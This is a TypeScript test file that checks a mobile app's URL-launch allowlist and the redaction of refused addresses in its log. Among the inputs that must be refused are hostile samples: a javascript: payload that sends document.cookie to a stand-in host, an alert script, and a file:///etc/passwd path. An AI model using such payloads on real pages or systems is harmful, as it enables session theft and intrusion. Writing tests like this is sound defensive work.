/*
 * Fixes which addresses may be opened and what a refused one leaves in the log. Two tables test
 * the pure rules; between them launchUrl runs against a fake launcher with the log captured. The
 * log sink and the device registry are shared state, so both are put back after each test.
 */
import { afterEach, describe, expect, it } from 'vitest';
import { setLogSink } from '../log';
import { FakeUrlLauncher } from '../../test_beds/fake_device';
import { launchUrl } from './facades';
import { setDeviceServices } from './registry';
import { isLaunchableUrl, refusedForLog } from './url_launcher';

describe('isLaunchableUrl', () => {
  // With the newline at its end the tel: case fails the pattern, because "$" without the m flag
  // matches only at the very end, and is then refused for its control character. The address with
  // a leading blank must fail too, although the URL parser would trim it.
  it.each([
    ['https://example.com/rules?id=1', true],
    ['http://127.0.0.1:8080/a', true],
    ['HTTPS://EXAMPLE.COM', true],
    ['tel:13800138000', true],
    ['tel:+86-138-0013-8000', true],
    ['TEL:10086', true],
    ['tel:', false],
    ['tel:138 0013', false],
    ['tel:138;ext=1', false],
    ['tel:138?x=1', false],
    ['tel:13800138000\n', false],
    ['javascript:alert(1)', false],
    ['data:text/html,<b>x</b>', false],
    ['file:///etc/passwd', false],
    ['sms:10086', false],
    ['mailto:a@b.c', false],
    ['intent://scan#Intent;scheme=zxing;end', false],
    ['//example.com/x', false],
    ['/relative/path', false],
    ['https://', false],
    [' https://example.com', false],
    ['https://exa mple.com', false],
    ['', false],
  ])('%j → %s', (url, ok) => {
    expect(isLaunchableUrl(url)).toBe(ok);
  });
});

describe('launching', () => {
  const lines: string[] = [];
  // Starts as a no-op because afterEach also runs after the table cases below, which install
  // nothing.
  let restoreLog: () => void = () => {};
  let restoreDevice: () => void = () => {};
  afterEach(() => {
    restoreLog();
    restoreDevice();
    lines.length = 0;
  });

  it('opens allowed addresses and refuses the rest, logging neither a query nor a number', async () => {
    restoreLog = setLogSink((l) => lines.push(l));
    const fake = new FakeUrlLauncher();
    restoreDevice = setDeviceServices({ urlLauncher: fake });

    expect(await launchUrl('tel:10086')).toBe(true);
    expect(await launchUrl('https://example.com/a?token=secret')).toBe(true);
    expect(await launchUrl('ftp://example.com/f?token=secret')).toBe(false);
    expect(await launchUrl('tel:138 0013 8000')).toBe(false);
    expect(await launchUrl('javascript:fetch("https://x/?c="+document.cookie)')).toBe(false);

    expect(fake.launched).toEqual(['tel:10086', 'https://example.com/a?token=secret']);
    // The ftp address keeps host and path but loses its query; addresses without "//" shrink to
    // their scheme, which hides the phone number and the script.
    expect(lines).toEqual([
      'Refused to launch ftp://example.com/f',
      'Refused to launch tel:',
      'Refused to launch javascript:',
    ]);
  });

  it.each([
    ['https://a.b/c?x=1#f', 'https://a.b/c'],
    ['weixin://dl/scan?x=1', 'weixin://dl/scan'],
    ['tel:13800138000', 'tel:'],
    ['no scheme at all?q=1', 'no scheme at all'],
  ])('refusedForLog(%j) = %j', (url, shown) => {
    expect(refusedForLog(url)).toBe(shown);
  });
});
